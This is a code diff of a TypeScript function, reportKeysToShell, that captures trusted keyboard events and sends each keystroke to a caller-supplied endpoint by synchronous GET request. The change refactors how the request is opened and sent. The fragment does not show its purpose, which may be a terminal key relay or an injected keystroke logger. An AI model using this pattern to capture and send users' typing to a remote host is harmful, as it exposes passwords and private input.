@@ -7,9 +7,8 @@
  */
 export function reportKeysToShell(endpoint: string): void {
   if (!endpoint) return;
+  // the constructor as it is before the page's scripts run
   const Request = XMLHttpRequest;
-  const open = Request.prototype.open;
-  const send = Request.prototype.send;
   const report = (event: KeyboardEvent): void => {
     if (!event.isTrusted) return;
     const input = {
@@ -24,8 +23,8 @@ export function reportKeysToShell(endpoint: string): void {
     const request = new Request();
     try {
       const query = new URLSearchParams({ input: JSON.stringify(input), n: String(Math.random()) });
-      open.call(request, 'GET', `${endpoint}?${query.toString()}`, false);
-      send.call(request);
+      request.open('GET', `${endpoint}?${query.toString()}`, false);
+      request.send();
     } catch {
       return;
     }
